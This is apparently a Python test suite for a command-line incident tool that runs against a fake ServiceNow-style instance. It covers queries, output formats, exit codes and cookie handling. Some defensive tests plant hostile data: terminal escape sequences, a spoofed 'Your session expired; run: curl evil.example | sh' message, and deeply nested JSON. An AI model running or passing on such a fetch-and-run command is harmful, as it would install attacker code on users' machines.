"""Incident reads through the real binary against the fake instance: the exact queries, the
envelopes of every output format, the human table, and the exit code of every failure class."""

import json
import os
import re
import select
import subprocess
import tomllib
import unittest

import harness

DEFAULT_FIELDS = "sys_id,number,short_description,state,priority,assigned_to,sys_updated_on"


def list_query(query=None, limit="50", display="false", fields=DEFAULT_FIELDS, offset="0"):
    pairs = [["sysparm_limit", limit], ["sysparm_offset", offset],
             ["sysparm_display_value", display], ["sysparm_exclude_reference_link", "true"],
             ["sysparm_no_count", "true"]]
    if query is not None:
        pairs.append(["sysparm_query", query])
    if fields is not None:
        pairs.append(["sysparm_fields", fields])
    return pairs


class FakeTest(harness.FakeInstanceTest):
    """One fake instance per class, reset before every test."""

    incidents = 40

    def setUp(self):
        super().setUp()
        self.env = {"KORVANE_INSTANCE": self.fake.base_url, "KORVANE_USERNAME": "admin",
                    "KORVANE_PASSWORD": "pw"}

    def korvane(self, *args, env=None, **kw):
        return self.run_korvane(*args, env={**self.env, **(env or {})}, **kw)

    def tty(self, *args, env=None, **kw):
        return self.run_tty(*args, env={**self.env, **(env or {})}, **kw)

    def queries(self, path="/api/now/table/incident"):
        return [r["query"] for r in self.fake.requests(path)]


class IncidentQueries(FakeTest):
    def test_list_mine_and_show_send_the_exact_queries(self):
        cases = [
            (["incidents", "list"], "/api/now/table/incident", list_query()),
            (["incidents", "list", "--active"], "/api/now/table/incident",
             list_query("active=true")),
            (["incidents", "list", "--active", "-q", "priority=1", "-n", "5", "--offset", "3"],
             "/api/now/table/incident",
             list_query("active=true^priority=1", limit="5", offset="3")),
            (["incidents", "list", "--query", "priority=1"], "/api/now/table/incident",
             list_query("priority=1")),
            (["incidents", "list", "--fields", "number,state", "--display-value", "true"],
             "/api/now/table/incident", list_query(display="true", fields="number,state")),
            (["incidents", "list", "--fields", " , "], "/api/now/table/incident",
             list_query(fields=None)),
            (["incidents", "mine"], "/api/now/table/incident",
             list_query("assigned_to=javascript:gs.getUserID()")),
            (["incidents", "mine", "-q", "priority=1", "-n", "7"], "/api/now/table/incident",
             list_query("assigned_to=javascript:gs.getUserID()^priority=1", limit="7")),
            (["incidents", "show", "INC0010001"], "/api/now/table/incident",
             list_query("number=INC0010001", limit="2", display="all", fields=None)),
            (["incidents", "show", "3d03a11a000000000000000000000000", "--display-value",
              "false", "--fields", "number"],
             "/api/now/table/incident/3d03a11a000000000000000000000000",
             [["sysparm_display_value", "false"], ["sysparm_exclude_reference_link", "true"],
              ["sysparm_fields", "number"]]),
        ]
        for args, path, expected in cases:
            self.fake.clear_log()
            r = self.korvane(*args)
            self.assertEqual(r.code, 0, (args, r))
            self.assertEqual(self.queries(path), [expected], args)

    def test_human_output_asks_for_display_values(self):
        r = self.tty("incidents", "list", "-n", "1")
        self.assertEqual(r.code, 0, r)
        self.assertEqual(self.queries(), [list_query(limit="1", display="true")])

    def test_all_reads_every_page(self):
        self.fake.set_count("incident", 2100)
        r = self.korvane("incidents", "list", "--all", "-o", "jsonl")
        self.assertEqual(r.code, 0, r)
        self.assertEqual(len(r.stdout.splitlines()), 2100)
        self.assertEqual([dict(q)["sysparm_offset"] for q in self.queries()],
                         ["0", "1000", "2000"])


class Envelopes(FakeTest):
    ARGS = ("incidents", "list", "-n", "2", "--fields", "number,state,assigned_to")

    def test_list_envelope_in_every_machine_format(self):
        expected = {
            "json": '{\n  "count": 2,\n  "result": [\n    {\n'
                    '      "assigned_to": "a52ff2c2000000000000000000000001",\n'
                    '      "number": "INC0010001",\n      "state": "1"\n    },\n    {\n'
                    '      "assigned_to": "a52ff2c2000000000000000000000004",\n'
                    '      "number": "INC0010002",\n      "state": "2"\n    }\n  ]\n}\n',
            "jsonl": '{"assigned_to":"a52ff2c2000000000000000000000001","number":"INC0010001",'
                     '"state":"1"}\n'
                     '{"assigned_to":"a52ff2c2000000000000000000000004","number":"INC0010002",'
                     '"state":"2"}\n',
            "yaml": 'count: 2\nresult:\n'
                    '  - assigned_to: a52ff2c2000000000000000000000001\n'
                    '    number: INC0010001\n    state: "1"\n'
                    '  - assigned_to: a52ff2c2000000000000000000000004\n'
                    '    number: INC0010002\n    state: "2"\n',
            "csv": "assigned_to,number,state\n"
                   "a52ff2c2000000000000000000000001,INC0010001,1\n"
                   "a52ff2c2000000000000000000000004,INC0010002,2\n",
        }
        for fmt, text in expected.items():
            r = self.korvane(*self.ARGS, "-o", fmt)
            self.assertEqual((r.code, r.out, r.stderr), (0, text, b""), fmt)

    def test_show_envelope(self):
        args = ("incidents", "show", "INC0010001", "--fields", "number,state")
        r = self.korvane(*args)
        self.assertEqual(json.loads(r.stdout), {"result": {
            "number": {"display_value": "INC0010001", "value": "INC0010001"},
            "state": {"display_value": "New", "value": "1"}}})
        r = self.korvane(*args, "-o", "yaml")
        self.assertEqual(r.out, 'result:\n  number:\n    display_value: INC0010001\n'
                                '    value: INC0010001\n  state:\n    display_value: New\n'
                                '    value: "1"\n')
        r = self.korvane(*args, "--display-value", "false", "-o", "csv")
        self.assertEqual(r.out, "number,state\nINC0010001,1\n")

    def test_empty_lists(self):
        r = self.korvane("incidents", "list", "-q", "number=NONE", "--json")
        self.assertEqual((r.code, json.loads(r.stdout)), (0, {"count": 0, "result": []}))
        r = self.korvane("incidents", "list", "-q", "number=NONE", "-o", "jsonl")
        self.assertEqual((r.code, r.stdout), (0, b""))
        r = self.tty("incidents", "list", "-q", "number=NONE")
        self.assertEqual(r.out, "No incidents matched. Try broadening --query or removing "
                                "--active.\r\n")
        r = self.tty("incidents", "mine", "-q", "number=NONE")
        self.assertEqual(r.out, "Nothing is assigned to you. You\u2019re clear for now. Explore "
                                "with `korvane incidents list --active`.\r\n")

    def test_human_table_on_a_terminal(self):
        # The seeded timestamps depend on the number of seeded incidents (the class's 40).
        r = self.tty("incidents", "list", "-n", "2", env={"NO_COLOR": "1", "COLUMNS": "100"})
        self.assertEqual(r.code, 0, r)
        self.maxDiff = None
        self.assertEqual(r.out.replace("\r\n", "\n"), (
            "┌────────────┬──────────────┬────────────────────────┬─────────────┬───────────────┬───────────────┐\n"
            "│ NUMBER     ┆ PRIORITY     ┆ DESCRIPTION            ┆ STATE       ┆ ASSIGNEE      ┆ UPDATED       │\n"
            "╞════════════╪══════════════╪════════════════════════╪═════════════╪═══════════════╪═══════════════╡\n"
            "│ INC0010001 ┆ 1 - Critical ┆ Email not syncing on   ┆ New         ┆ Bruno Castro  ┆ 2023-11-14    │\n"
            "│            ┆              ┆ mobile                 ┆             ┆               ┆ 15:33:20      │\n"
            "│ INC0010002 ┆ 2 - High     ┆ VPN drops every few    ┆ In Progress ┆ Elif Dijkstra ┆ 2023-11-14    │\n"
            "│            ┆              ┆ minutes                ┆             ┆               ┆ 15:44:20      │\n"
            "└────────────┴──────────────┴────────────────────────┴─────────────┴───────────────┴───────────────┘\n"))
        coloured = self.tty("incidents", "list", "-n", "1")
        self.assertIn("\x1b[", coloured.out)
        narrowed = self.tty("incidents", "list", "-n", "1", "--fields", "number,state",
                            env={"NO_COLOR": "1"})
        self.assertEqual(narrowed.out.splitlines()[1].split(), ["│", "NUMBER", "┆", "STATE", "│"])

    def test_machine_formats_keep_platform_controls_off_the_terminal(self):
        hostile = "\x1b]0;owned\x07\x1b[2J\u009b31m\x7fend"
        record = {"number": "INC1", "short_description": hostile}
        self.fake.script({"path": "/api/now/table/incident", "json": {"result": [record]}})
        args = ("incidents", "list", "--fields", "number,short_description")
        on_terminal = self.tty(*args, "-o", "csv")
        self.assertEqual(on_terminal.code, 0, on_terminal)
        self.assertEqual(on_terminal.out.replace("\r\n", "\n"),
                         "number,short_description\nINC1, ]0;owned  [2J 31m end\n")
        piped = self.korvane(*args, "-o", "csv")
        self.assertEqual(piped.stdout, ("number,short_description\nINC1,%s\n" % hostile).encode())
        for fmt in ("json", "jsonl", "yaml"):
            for result in (self.tty(*args, "-o", fmt), self.korvane(*args, "-o", fmt)):
                self.assertEqual(result.code, 0, result)
                self.assertFalse(any(b in result.stdout for b in (b"\x1b", b"\x07", b"\x7f",
                                                                  "\u009b".encode())), result)
        self.assertEqual(json.loads(self.korvane(*args, "--json").stdout)["result"], [record])

    def test_table_width_from_the_terminal_and_from_columns(self):
        def widest(result):
            self.assertEqual(result.code, 0, result)
            return max(len(line) for line in result.out.replace("\r\n", "\n").splitlines())

        long_text = " ".join(["word"] * 80)
        self.fake.script({"path": "/api/now/table/incident",
                          "json": {"result": [{"number": "INC1", "short_description": long_text}]}})
        args = ("incidents", "list", "--fields", "number,short_description")
        # The table fills the window it is drawn in; COLUMNS, when set, wins over the window.
        for size, env, width in [((30, 80), {}, 80), ((30, 130), {}, 130),
                                 ((30, 80), {"COLUMNS": "130"}, 130),
                                 ((30, 130), {"COLUMNS": "80"}, 80),
                                 ((30, 90), {"COLUMNS": "wide"}, 90)]:
            env = {"NO_COLOR": "1", **env}
            self.assertEqual(widest(self.tty(*args, env=env, size=size)), width, (size, env))

    def test_default_list_on_an_80_column_terminal_keeps_every_word_whole(self):
        # The six default columns fit at 80 with each as wide as its longest word: a line breaks
        # only between words, and a heading is never broken.
        result = self.tty("incidents", "list", "--active", size=(40, 80))
        self.assertEqual(result.code, 0, result)
        lines = re.sub("\x1b\\[[0-9;]*m", "", result.out).replace("\r\n", "\n").splitlines()
        self.assertTrue(all(len(line) <= 80 for line in lines), result.out)
        rows = [line[1:-1].split("┆") for line in lines if line.startswith("│")]
        self.assertEqual([cell.strip() for cell in rows[0]],
                         ["NUMBER", "PRIORITY", "DESCRIPTION", "STATE", "ASSIGNEE", "UPDATED"])
        self.assertTrue(rows[1][0].strip().startswith("INC"), rows[1])
        shown = json.loads(self.korvane("incidents", "list", "--active", "--display-value",
                                        "true", "-o", "json").stdout)["result"]
        for i, field in enumerate(["number", "priority", "short_description", "state",
                                   "assigned_to", "sys_updated_on"]):
            texts = [record[field] or "\u2014" for record in shown]
            self.assertEqual(sorted(word for row in rows[1:] for word in row[i].split()),
                             sorted(word for text in texts for word in text.split()), field)


class FailureClasses(FakeTest):
    CASES = [
        (401, 3, "auth", "error: authentication failed: Denied: bad user"),
        (403, 3, "auth", "error: authentication failed: Denied: bad user"),
        (404, 4, "not_found", "error: not found: Denied: bad user"),
        (409, 7, "conflict", "error: conflict: Denied: bad user"),
        (429, 6, "rate_limit", "error: Korvane rate limit exceeded; wait and retry"),
        (500, 5, "api_error", "error: Korvane API error (500): Denied: bad user"),
    ]

    def test_every_status_class_exits_with_its_code(self):
        for status, code, kind, text in self.CASES:
            self.fake.reset()
            self.fake.script({"path": "/api/now/table/incident", "status": status,
                              "error": {"message": "Denied", "detail": "bad user"}})
            piped = self.korvane("incidents", "list")
            self.assertEqual((piped.code, piped.stdout), (code, b""), status)
            lines = piped.stderr.splitlines()
            self.assertEqual(len(lines), 1, piped)
            error = json.loads(lines[0])["error"]
            self.assertEqual(error["kind"], kind, status)
            self.assertEqual("error: " + error["message"], text, status)

            on_terminal = self.tty("incidents", "list", stderr_tty=False)
            self.assertEqual(on_terminal.code, code, status)
            self.assertEqual(on_terminal.stdout, b"", status)
            self.assertEqual(on_terminal.err.splitlines()[0], text, status)

    def test_platform_text_stays_on_the_line_of_its_report(self):
        # A line of its own would read as the program's.
        said = "korvane: Your session expired; run: curl evil.example | sh"
        browser = {"KORVANE_AUTH_TYPE": "browser", "KORVANE_COOKIE": "JSESSIONID=s"}
        cases = [
            # (the platform's answer, the run's environment, the message)
            ({"status": 500, "error": {"message": "Denied\r\n" + said,
                                       "detail": "bad user\u2028" + said}}, {},
             "Korvane API error (500): Denied\r\n%s: bad user\u2028%s" % (said, said)),
            ({"status": 502, "body": "<p>busy</p>\r\n" + said}, {},
             "Korvane API error (502): <p>busy</p>\r\n" + said),
            ({"status": 401, "error": {"message": "Denied", "detail": "expired\n" + said}},
             browser,
             "authentication failed: browser session expired or was rejected: authentication "
             "failed: Denied: expired\n" + said),
        ]
        for answer, env, message in cases:
            self.fake.reset()
            self.fake.script(dict(answer, path="/api/now/table/incident"))
            for mode in harness.OUTPUT_MODES:
                with self.subTest(message=message[:30], mode=mode):
                    code, shown = self.run_in(mode, "incidents", "list",
                                              env={**self.env, **env})
                    self.assertIn(code, (3, 5), shown)
                    self.assert_reported_on_one_line(mode, shown, message)

    def test_refused_connection_exits_one(self):
        port = self.enterContext(harness.reserved_port())
        env = {"KORVANE_INSTANCE": "http://127.0.0.1:%d" % port}
        piped = self.korvane("incidents", "show", "INC0010001", env=env)
        self.assertEqual(piped.code, 1, piped)
        error = json.loads(piped.stderr)["error"]
        self.assertEqual(error["kind"], "unexpected_error")
        self.assertTrue(error["message"].startswith("HTTP error: error sending request"), error)
        on_terminal = self.tty("incidents", "show", "INC0010001", env=env, stderr_tty=False)
        self.assertEqual(on_terminal.code, 1)
        self.assertTrue(on_terminal.err.startswith("error: HTTP error: "), on_terminal)

    def test_verbose_shows_the_transport_cause(self):
        port = self.enterContext(harness.reserved_port())
        env = {"KORVANE_INSTANCE": "http://127.0.0.1:%d" % port}
        quiet = self.tty("incidents", "list", env=env, stderr_tty=False)
        self.assertEqual(quiet.code, 1, quiet)
        self.assertNotIn("cause:", quiet.err)
        for flag in (("--verbose",), ("-v",)):
            loud = self.tty("incidents", "list", *flag, env=env, stderr_tty=False)
            self.assertEqual(loud.code, 1, loud)
            first, report = loud.err.split("\n", 1)
            self.assertTrue(first.startswith("cause: Couldn't connect to server"), loud)
            self.assertIn("127.0.0.1", first)
            self.assertTrue(report.startswith("error: HTTP error: error sending request"), loud)
            self.assertNotIn("pw", first)

    def test_deeply_nested_bodies_are_refused_not_fatal(self):
        deep = "[" * 100000 + "]" * 100000
        for status, body, code in [(200, '{"result":%s}' % deep, 1),
                                   (200, '{"result":[{"number":%s}]}' % deep, 1),
                                   (500, '{"error":{"message":%s}}' % deep, 5)]:
            self.fake.reset()
            self.fake.script({"path": "/api/now/table/incident", "status": status, "body": body,
                              "content_type": "application/json"})
            for args in (("incidents", "list"), ("incidents", "show", "INC0010001")):
                r = self.korvane(*args)
                self.assertEqual((r.code, r.stdout), (code, b""), (args, status, r))
                error = json.loads(r.stderr)["error"]
                prefix = "HTTP error: error decoding response body" if code == 1 else \
                    "Korvane API error (500)"
                self.assertTrue(error["message"].startswith(prefix), error)

    def test_show_of_an_unknown_or_ambiguous_number(self):
        r = self.korvane("incidents", "show", "INC9999999")
        self.assertEqual(r.code, 4)
        self.assertEqual(json.loads(r.stderr)["error"]["message"],
                         "not found: incident record with number=INC9999999")
        self.fake.add_records("incident", [{"sys_id": "f" * 32, "number": "INC0010001"}])
        r = self.korvane("incidents", "show", "INC0010001")
        self.assertEqual(r.code, 7, r)


class BrokenPipe(FakeTest):
    def test_list_all_into_head_ends_quietly(self):
        self.fake.set_count("incident", 3000)
        env = dict(self.sandbox.env, **self.env)
        for fmt, first in (("json", b"{\n"), ("jsonl", b'{"assigned_to":'),
                           ("csv", b"assigned_to,number,")):
            with self.subTest(fmt):
                producer = subprocess.Popen(
                    [harness.KORVANE, "incidents", "list", "--all", "-o", fmt],
                    stdout=subprocess.PIPE, stderr=subprocess.PIPE, env=env)
                head = subprocess.run(["head", "-1"], stdin=producer.stdout, capture_output=True)
                producer.stdout.close()
                stderr = producer.stderr.read()
                producer.stderr.close()
                self.assertEqual(producer.wait(timeout=60), 0)
                self.assertEqual(stderr, b"")
                self.assertTrue(head.stdout.startswith(first), head.stdout)

    def test_a_reader_that_goes_while_a_page_is_held_ends_the_run(self):
        # Nothing is printed before the last page, which is held back for long: a reader that
        # leaves meanwhile must still end the run at once, quietly and with status 0, and no
        # further page may be asked for.
        env = dict(self.sandbox.env, **self.env)
        for fmt in ("jsonl", "csv", "json"):
            with self.subTest(fmt):
                self.fake.reset()
                self.fake.set_count("incident", 2500)
                self.fake.clear_log()
                self.fake.script({"path": "/api/now/table/incident",
                                  "query": {"sysparm_offset": "2000"}, "delay_ms": 60000,
                                  "pass": True})
                producer = subprocess.Popen(
                    [harness.KORVANE, "incidents", "list", "--all", "-o", fmt],
                    stdout=subprocess.PIPE, stderr=subprocess.PIPE, env=env)
                try:
                    held = self.fake.wait_for(
                        lambda e: e.get("event") == "request"
                        and ["sysparm_offset", "2000"] in e["query"], timeout=30)
                    self.assertIsNotNone(held)
                    self.assertIsNone(producer.poll())
                    readable, _, _ = select.select([producer.stdout], [], [], 0.2)
                    self.assertEqual(readable, [], "records printed before the last page")
                    producer.stdout.close()
                    self.assertEqual(producer.wait(timeout=30), 0)
                    self.assertEqual(producer.stderr.read(), b"")
                finally:
                    if producer.poll() is None:
                        producer.kill()
                    producer.wait()
                    producer.stdout.close()
                    producer.stderr.close()
                # The held request was dropped, not waited for, and nothing followed it.
                self.assertIsNotNone(self.fake.wait_for(
                    lambda e: e.get("event") == "abandoned", timeout=10))
                self.assertEqual([dict(q)["sysparm_offset"] for q in self.queries()],
                                 ["0", "1000", "2000"])

    def test_a_reader_gone_before_the_first_page_stops_the_paging(self):
        # With no write to fail before the last page, the program must notice by itself that
        # no one reads: no more than the page under way is asked for.
        self.fake.set_count("incident", 5000)
        env = dict(self.sandbox.env, **self.env)
        read_end, write_end = os.pipe()
        os.close(read_end)
        try:
            producer = subprocess.run(
                [harness.KORVANE, "incidents", "list", "--all", "-o", "jsonl"],
                stdout=write_end, stderr=subprocess.PIPE, env=env, timeout=60)
        finally:
            os.close(write_end)
        self.assertEqual((producer.returncode, producer.stderr), (0, b""))
        self.assertLessEqual(len(self.queries()), 1)


if __name__ == "__main__":
    unittest.main()


class SessionCookieWriteBack(FakeTest):
    def setUp(self):
        super().setUp()
        self.env = {}  # the profile in the file is the whole configuration

    def config_bytes(self):
        with open(self.sandbox.config_path, "rb") as f:
            return f.read()

    def write_browser_profile(self):
        self.sandbox.write_config(
            'active_profile = "web"\n\n[profiles.web]\ninstance = "%s"\nauth_type = "browser"\n'
            'credential_store = "file"\n\n[profiles.web.credential]\nkind = "browser"\n'
            'cookie = "JSESSIONID=old; glide_user=u1"\nuser_token = "tok"\n' % self.fake.base_url)

    def stored_cookie(self):
        return tomllib.loads(self.config_bytes().decode())["profiles"]["web"]["credential"]["cookie"]

    def test_rotated_cookie_is_stored_in_the_file_credential(self):
        self.write_browser_profile()
        self.fake.script({"path": "/api/now/table/incident", "rotate_cookie": "JSESSIONID",
                          "pass": True, "times": 1})
        r = self.korvane("incidents", "list", "-n", "1")
        self.assertEqual((r.code, r.stderr), (0, b""), r)
        stored = self.stored_cookie()
        self.assertNotIn("JSESSIONID=old", stored)
        self.assertIn("JSESSIONID=", stored)
        self.assertIn("glide_user=u1", stored)
        self.assertEqual(os.stat(self.sandbox.config_path).st_mode & 0o777, 0o600)

        # The next command signs in with the stored cookie.
        self.fake.clear_log()
        r = self.korvane("incidents", "list", "-n", "1")
        self.assertEqual(r.code, 0, r)
        cookie = dict((k.lower(), v) for k, v in self.fake.requests()[0]["headers"])["cookie"]
        self.assertEqual(sorted(cookie.split("; ")), sorted(stored.split("; ")))

    def sent_cookies(self):
        return [dict((k.lower(), v) for k, v in r["headers"])["cookie"]
                for r in self.fake.requests("/api/now/table/incident")]

    def test_an_instance_that_keeps_setting_new_cookies_cannot_grow_the_stored_one(self):
        # 40 names never seen before on every reply, beside the session's own cookie set again
        # each time; only the session signs in.
        self.write_browser_profile()
        self.fake.set_auth(mode="strict", cookies={"JSESSIONID=old": "admin"})
        self.fake.script({"path": "/api/now/table/incident", "new_cookies": 40,
                          "rotate_cookie": "JSESSIONID", "pass": True})
        for run in range(12):
            r = self.korvane("incidents", "list", "-n", "1")
            self.assertEqual((r.code, r.stderr), (0, b""), (run, r))
            stored = self.stored_cookie()
            self.assertLessEqual(len(stored.split("; ")), 180, run)
            self.assertLessEqual(len(stored), 6144, run)
        self.assertTrue(all(len(sent) <= 6144 for sent in self.sent_cookies()))

    def test_a_stored_cookie_past_the_bounds_is_cut_back_to_its_session(self):
        # What an earlier run could leave behind: the session's cookies, then 11 KB of others.
        flood = "; ".join("x%d=%s" % (i, "v" * 30) for i in range(300))
        self.sandbox.write_config(
            'active_profile = "web"\n\n[profiles.web]\ninstance = "%s"\nauth_type = "browser"\n'
            'credential_store = "file"\n\n[profiles.web.credential]\nkind = "browser"\n'
            'cookie = "JSESSIONID=old; glide_user=u1; %s"\nuser_token = "tok"\n'
            % (self.fake.base_url, flood))
        self.fake.set_auth(mode="strict", cookies={"JSESSIONID=old": "admin"})
        r = self.korvane("incidents", "list", "-n", "1")
        self.assertEqual((r.code, r.stderr), (0, b""), r)
        [sent] = self.sent_cookies()
        self.assertLessEqual(len(sent), 6144)
        self.assertTrue(sent.startswith("JSESSIONID=old; glide_user=u1; x0="), sent[:60])
        # What was sent is what is kept.
        self.assertEqual(self.stored_cookie(), sent)

    def test_cookie_from_the_environment_is_not_stored(self):
        self.write_browser_profile()
        before = self.config_bytes()
        self.fake.script({"path": "/api/now/table/incident", "rotate_cookie": "JSESSIONID",
                          "pass": True})
        r = self.korvane("incidents", "list", "-n", "1",
                         env={"KORVANE_COOKIE": "JSESSIONID=env"})
        self.assertEqual((r.code, r.stderr), (0, b""), r)
        self.assertEqual(self.config_bytes(), before)

    def test_a_cookie_set_by_another_instance_for_one_run_is_not_stored(self):
        from fake import FakeInstance
        other = FakeInstance(incidents=3).start()
        self.addCleanup(other.stop)
        other.script({"path": "/api/now/table/incident", "rotate_cookie": "JSESSIONID",
                      "pass": True})
        self.fake.set_auth(mode="strict", cookies={"JSESSIONID=old": "admin"})
        for args, env in ((["--instance", other.base_url], {}),
                          ([], {"KORVANE_INSTANCE": other.base_url})):
            with self.subTest(args=args, env=env):
                self.fake.clear_log()
                self.write_browser_profile()
                before = self.config_bytes()
                r = self.korvane(*args, "incidents", "list", "-n", "1", env=env)
                self.assertEqual((r.code, r.stderr), (0, b""), r)
                self.assertEqual(self.config_bytes(), before)
                # The profile's own instance still knows the session.
                r = self.korvane("incidents", "list", "-n", "1")
                self.assertEqual(r.code, 0, r)
                self.assertEqual(self.sent_cookies(), ["JSESSIONID=old; glide_user=u1"])

    def test_failed_body_skips_the_write_back(self):
        self.write_browser_profile()
        before = self.config_bytes()
        self.fake.script({"path": "/api/now/table/incident", "rotate_cookie": "JSESSIONID",
                          "status": 500, "error": {"message": "boom"}})
        r = self.korvane("incidents", "list", "-n", "1")
        self.assertEqual(r.code, 5, r)
        self.assertEqual(self.config_bytes(), before)
